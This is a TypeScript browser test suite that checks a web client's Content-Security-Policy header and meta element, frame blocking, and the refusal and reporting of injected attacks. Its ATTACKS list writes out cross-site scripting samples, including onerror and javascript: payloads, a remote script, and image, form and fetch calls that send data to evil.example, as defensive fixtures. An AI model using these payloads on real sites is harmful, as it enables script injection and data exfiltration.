// The client page's Content-Security-Policy in Chromium: the served page carries it as a header and
// as a meta element, the app's own journey (with the dark theme's inline sheet) needs nothing it
// refuses, and what an injection would try is refused and reported, also with the meta element alone
// (as in the phone shell, where no server sends headers).
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import { launchChromium } from '../support/chromium';
import { clientGlobals, newPhone, withPhones, type Phone, type Place } from '../support/phone';
import { startTestServer, type E2EServer } from '../support/server';

let server: E2EServer;
let browser: Browser;

beforeAll(async () => {
  [server, browser] = await Promise.all([startTestServer(), launchChromium()]);
});
afterAll(async () => {
  await browser?.close();
  await server?.close();
});

const HOME: Place = { lat: 52.29, lng: 76.95 };
const META = 'meta[http-equiv="Content-Security-Policy"]';

interface ClientView {
  START_LOADED_OK?: boolean;
  frmStart: { isVisible(): boolean };
}

describe('the client page policy', () => {
  it('comes as a header with frame-ancestors and as the page meta, and the app needs nothing it refuses', () =>
    withPhones(browser, 'csp-journey', [HOME], async ([{ page }]) => {
      const response = await page.goto(server.url + '/?device=sim');
      const headers = response!.headers();
      const meta = await page.getAttribute(META, 'content');
      expect(meta).toMatch(/^default-src 'none'; script-src 'self';/);
      expect(headers['content-security-policy']).toBe(`${meta}; frame-ancestors 'none'`);
      expect([headers['x-content-type-options'], headers['x-frame-options']]).toEqual(['nosniff', 'DENY']);
      expect(headers['referrer-policy']).toBe('strict-origin');

      // A new phone: login, its profile dialog, the dark theme (an inline sheet), the restart.
      await page.click('[name=btnLoginUnreg]');
      const profile = page.locator('[data-form=FrmProfile]');
      await profile.locator('[name=btnOk]').waitFor({ state: 'visible' });
      await profile.locator('[name=txtName]').fill('Путник');
      await profile.locator('[name=selSkin]').selectOption('stalker');
      await Promise.all([page.waitForEvent('load'), profile.locator('[name=btnOk]').click()]);
      await clientGlobals<ClientView>(page).waitFor(
        (g) => g.START_LOADED_OK === true && g.frmStart.isVisible(),
      );
      await page.waitForSelector('style[data-theme=stalker]', { state: 'attached' });
      // The sheet applies: its background picture is the page's own file.
      const background = await page.evaluate(() => getComputedStyle(document.body).backgroundImage);
      expect(background).toContain('/media/css/stalker-bg.svg');
      // withPhones fails the journey on any refusal.
    }));

  it('keeps the page out of another site’s frame', async () => {
    const phone = await newPhone(browser, HOME);
    try {
      const { page } = phone;
      const framing = server.url.replace('127.0.0.1', 'localhost') + '/framing.html';
      await page.route(framing, (route) =>
        route.fulfill({ contentType: 'text/html', body: `<iframe src="${server.url}/"></iframe>` }),
      );
      await page.goto(framing);
      const frame = page.frames().find((f) => f !== page.mainFrame());
      await frame!.waitForLoadState();
      expect(await frame!.$('#forms')).toBeNull();
    } finally {
      await phone.context.close();
    }
  });
});

/** What a script run in the page by an attacker would leave behind. */
interface Traces {
  __ran?: string;
}

/**
 * Injections of the kinds the sanitizer exists for, done as if it had let them through, each with the
 * directive that must refuse it. Those that would run code mark `__ran` when they do.
 */
const ATTACKS: [string, string, (page: Page) => Promise<unknown>][] = [
  [
    'an inline script',
    'script-src-elem',
    (page) =>
      page.evaluate(() => {
        const s = document.createElement('script');
        s.textContent = "window.__ran = 'inline script'";
        document.body.append(s);
      }),
  ],
  [
    'an onerror attribute',
    'script-src-attr',
    (page) =>
      page.evaluate(() =>
        document.body.insertAdjacentHTML(
          'beforeend',
          `<img src="media/none.png" onerror="window.__ran = 'onerror'">`,
        ),
      ),
  ],
  [
    'a javascript: link',
    'script-src-elem',
    (page) =>
      page.evaluate(() => {
        const a = document.createElement('a');
        a.href = "javascript:window.__ran = 'link'";
        document.body.append(a);
        a.click();
      }),
  ],
  [
    'eval',
    'script-src',
    (page) =>
      // Later, not inside evaluate: the browser lets code that the test tools evaluate use eval.
      page.evaluate(() => {
        setTimeout(() => {
          try {
            eval("window.__ran = 'eval'");
          } catch {
            // refused: an EvalError
          }
        });
      }),
  ],
  [
    'a script from another site',
    'script-src-elem',
    (page) =>
      page.evaluate(() => {
        const s = document.createElement('script');
        s.src = 'https://evil.example/x.js';
        document.body.append(s);
      }),
  ],
  [
    'a picture that carries data to another site',
    'img-src',
    (page) => page.evaluate(() => void (new Image().src = 'https://evil.example/c?' + document.title)),
  ],
  [
    'a style rule that loads from another site',
    'img-src',
    (page) =>
      page.evaluate(() =>
        document.body.insertAdjacentHTML(
          'beforeend',
          '<div style="width:9px;height:9px;background:url(https://evil.example/s.png)"></div>',
        ),
      ),
  ],
  [
    'a socket to another site',
    'connect-src',
    (page) =>
      page.evaluate(() => {
        try {
          new WebSocket('wss://evil.example/websocket');
        } catch {
          // refused at once
        }
      }),
  ],
  [
    'a request to another site',
    'connect-src',
    (page) => page.evaluate(() => fetch('https://evil.example/').catch(() => 0)),
  ],
  [
    'a frame',
    'frame-src',
    (page) =>
      page.evaluate(() =>
        document.body.insertAdjacentHTML('beforeend', '<iframe src="https://evil.example/"></iframe>'),
      ),
  ],
  [
    'a plugin object',
    'object-src',
    (page) =>
      page.evaluate(() =>
        document.body.insertAdjacentHTML(
          'beforeend',
          '<object data="media/none.swf" type="application/x-shockwave-flash"></object>',
        ),
      ),
  ],
  [
    'a base element',
    'base-uri',
    (page) =>
      page.evaluate(() =>
        document.head.insertAdjacentHTML('beforeend', '<base href="https://evil.example/">'),
      ),
  ],
  [
    'a form that posts to another site',
    'form-action',
    (page) =>
      page.evaluate(() => {
        document.body.insertAdjacentHTML(
          'beforeend',
          '<form id="steal" method="post" action="https://evil.example/"></form>',
        );
        (document.getElementById('steal') as HTMLFormElement).submit();
      }),
  ],
];

/** Opens the client on a fresh phone; with `metaOnly` the page comes without its policy header. */
async function openClient(metaOnly: boolean): Promise<Phone> {
  const phone = await newPhone(browser, HOME);
  if (metaOnly) {
    await phone.page.route(server.url + '/', async (route) => {
      const response = await route.fetch();
      const headers = { ...response.headers() };
      delete headers['content-security-policy'];
      await route.fulfill({ response, headers });
    });
  }
  const response = await phone.page.goto(server.url + '/');
  expect(response!.headers()['content-security-policy'] === undefined).toBe(metaOnly);
  await phone.page.waitForSelector('[name=btnLogin]', { state: 'visible' });
  expect(phone.violations).toEqual([]);
  return phone;
}

describe.each([
  ['served with its header', false],
  ['with the meta element alone, as in the phone shell', true],
])('the page %s refuses', (_delivery, metaOnly) => {
  it.each(ATTACKS)('%s (%s)', async (_name, directive, attack) => {
    const phone = await openClient(metaOnly);
    try {
      await attack(phone.page);
      const { reports } = phone.policy;
      await expect.poll(() => reports.length, { timeout: 5000 }).toBeGreaterThan(0);
      // Every report names the directive that refused the attack, and nothing of it ran.
      expect(new Set(reports.map((r) => r.directive))).toEqual(new Set([directive]));
      expect(await phone.page.evaluate(() => (window as Traces).__ran)).toBeUndefined();
    } finally {
      await phone.context.close();
    }
  });
});
